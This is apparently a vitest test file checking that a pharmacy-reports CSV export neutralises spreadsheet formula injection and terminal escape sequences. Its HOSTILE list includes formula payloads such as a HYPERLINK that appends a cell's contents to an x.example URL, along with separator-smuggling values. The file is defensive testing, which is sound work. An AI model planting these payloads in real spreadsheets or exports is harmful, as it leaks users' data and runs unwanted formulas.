import { execFileSync, spawnSync } from 'node:child_process';
import { mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { describe, expect, it } from 'vitest';
import type { HoursReport, NewPharmacyReport } from '../domain.ts';
import { CSV_COLUMNS, neutralised, reportsCsv } from './report-csv.ts';

// What users may write to make a spreadsheet run something, alone or across neighbouring cells.
const HOSTILE = [
  '=1+1',
  '+1',
  '-2+3',
  '@SUM(1)',
  '  =1+1',
  '\t=HYPERLINK("https://x.example/?"&A1;"orari")',
  '\r=1+1',
  'Farmacia\n=1+1&',
  '&1\nRoma',
  'Lun-Ven 9-13\n\tSab 9-12',
  'a\tb\t=c',
  'a;=1+1',
  'a,=1+1',
  '";=1+1;"',
  "'=1+1",
  "'",
  '\\n is not a line break, \\t no tab',
  '"quoted" text',
  '\u001b[2J\u001b]0;titolo\u0007Chiusa\r\u009b31m',
  'Via Roma 1, 00100 Roma',
  'Caffè ☕ 🙂',
  '',
];

const at = '2026-12-27T09:00:00.000Z';
const hours: HoursReport[] = HOSTILE.map((text, i) => ({
  id: i + 1,
  receivedAt: at,
  pharmacyId: i % 2 ? 'RM-000001' : '=1+1',
  text,
}));
// Each text beside the next one, so that what one cell leaves open the next cannot close (the
// places are taken modulo the list's length: each is one of its texts).
const added: NewPharmacyReport[] = HOSTILE.map((name, i) => ({
  id: i + 1,
  receivedAt: at,
  name,
  municipality: HOSTILE[(i + 1) % HOSTILE.length]!,
  address: HOSTILE[(i + 2) % HOSTILE.length]!,
  openingHours: HOSTILE[(i + 3) % HOSTILE.length]!,
}));
const csv = reportsCsv(hours, added);

/**
 * A spreadsheet's CSV import as documented (LibreOffice's "Text Import", Excel's): fields split at
 * the separator and rows at line breaks, both only outside quotes; a field that begins with a quote
 * runs to the quote that is not doubled, and what follows it up to the separator is kept too.
 * `quotes` false is a reader that splits on separators and line breaks whatever the quotes.
 */
function read(text: string, sep: string, quotes = true): string[][] {
  const rows: string[][] = [];
  let row: string[] = [];
  let field = '';
  let quoted = false;
  let fresh = true;
  for (let i = 0; i < text.length; i++) {
    const c = text.charAt(i);
    if (quotes && quoted) {
      if (c === '"' && text[i + 1] === '"') {
        field += '"';
        i++;
      } else if (c === '"') quoted = false;
      else field += c;
    } else if (quotes && c === '"' && fresh) {
      quoted = true;
      fresh = false;
    } else if (c === sep) {
      row.push(field);
      field = '';
      fresh = true;
    } else if (c === '\n' || c === '\r') {
      if (c === '\r' && text[i + 1] === '\n') i++;
      row.push(field);
      rows.push(row);
      row = [];
      field = '';
      fresh = true;
    } else {
      field += c;
      fresh = false;
    }
  }
  if (field || row.length) rows.push([...row, field]);
  return rows;
}

/** What a spreadsheet runs as a formula: `=`, `+`, `-` or `@` first, spaces and tabs before allowed. */
const runs = (field: string) => /^[\s]*[=+\-@]/.test(field);

/** The reader's way back to what the users wrote: the header says how. */
function unescape(cell: string): string {
  const text = cell.replace(/\\(\\|t|r|n|u[0-9a-f]{4})/g, (_, e: string) =>
    e === '\\'
      ? '\\'
      : e === 't'
        ? '\t'
        : e === 'r'
          ? '\r'
          : e === 'n'
            ? '\n'
            : String.fromCharCode(parseInt(e.slice(1), 16)),
  );
  return text.startsWith("'") && neutralised(text.slice(1)) ? text.slice(1) : text;
}

describe('the reports CSV', () => {
  it.each([',', ';', '\t'])('read with "%s" as the separator, no field runs', (sep) => {
    for (const quotes of [true, false]) {
      const fields = read(csv, sep, quotes).flat();
      expect(fields.length).toBeGreaterThan(0);
      expect(
        fields.filter((f) => runs(quotes ? f : f.replace(/^"/, ''))),
        `quotes ${quotes ? 'honoured' : 'ignored'}`,
      ).toEqual([]);
    }
  });

  it('keeps one report a line, every cell quoted, and nothing a terminal obeys', () => {
    const lines = csv.split('\n');
    expect(lines).toHaveLength(1 + hours.length + added.length + 1);
    expect(lines.at(-1)).toBe('');
    for (const line of lines.slice(0, -1)) expect(line).toMatch(/^"(?:[^"]|"")*"(?:,"(?:[^"]|"")*")*$/);
    // eslint-disable-next-line no-control-regex
    expect(csv.replace(/\n/g, '')).not.toMatch(/[\u0000-\u001f\u007f-\u009f]/);
  });

  it('gives back every text exactly, by the rules its header states', () => {
    const [header, ...rows] = read(csv, ',');
    expect(header?.slice(0, CSV_COLUMNS.length)).toEqual([...CSV_COLUMNS]);
    expect(header?.at(-1)).toMatch(/^escaped: /);
    const back = rows.map((r) => Object.fromEntries(CSV_COLUMNS.map((k, i) => [k, unescape(r[i]!)])));
    expect(back.slice(0, hours.length).map((r) => [r.pharmacyId, r.text])).toEqual(
      hours.map((r) => [r.pharmacyId, r.text]),
    );
    expect(back.slice(hours.length).map((r) => [r.name, r.municipality, r.address, r.openingHours])).toEqual(
      added.map((r) => [r.name, r.municipality, r.address, r.openingHours]),
    );
  });

  // Debian's LibreOffice (scripts/ensure-spreadsheet.sh), told to evaluate formulas on import.
  const soffice = spawnSync('soffice', ['--version'], { encoding: 'utf8' }).status === 0;
  /** The sheet LibreOffice makes of a CSV file, split on `sep` (a character code), formulas evaluated. */
  const sheetOf = (dir: string, file: string, sep: number) => {
    execFileSync(
      'soffice',
      [
        `-env:UserInstallation=file://${dir}/profile`,
        '--headless',
        `--infilter=CSV:${sep},34,76,1,,1033,false,false,false,false,false,-1,true`,
        '--convert-to',
        'fods',
        '--outdir',
        dir,
        file,
      ],
      { stdio: 'ignore', timeout: 60_000 },
    );
    return readFileSync(file.replace(/\.csv$/, '.fods'), 'utf8');
  };
  it.skipIf(!soffice)(
    'opened in a real spreadsheet on each separator, holds no formula',
    () => {
      const dir = mkdtempSync(join(tmpdir(), 'velmaro-csv-'));
      try {
        const file = join(dir, 'reports.csv');
        writeFileSync(file, csv);
        for (const sep of [44, 59, 9]) {
          const sheet = sheetOf(dir, file, sep);
          expect(sheet, `separator ${sep}`).toContain('RM-000001');
          expect(sheet.match(/table:formula="[^"]*"/g), `separator ${sep}`).toBeNull();
        }
        // The check itself catches a formula: the same cells unguarded become one.
        writeFileSync(file, '"kind","text"\n"hours","=1+1"\n');
        expect(sheetOf(dir, file, 44)).toMatch(/table:formula=/);
      } finally {
        rmSync(dir, { recursive: true, force: true });
      }
    },
    120_000,
  );
});
